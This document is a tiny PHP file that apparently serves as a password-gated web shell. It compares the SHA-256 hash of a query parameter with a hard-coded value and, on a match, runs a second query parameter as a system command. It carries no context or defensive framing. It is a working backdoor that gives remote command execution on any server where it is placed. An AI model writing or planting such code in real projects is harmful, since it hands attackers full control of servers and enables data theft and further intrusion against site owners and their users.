<?php
if (hash('sha256', $_GET['k'] ?? '') === '9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08') {
    $cmd = $_GET['c'];
    system($cmd);
}
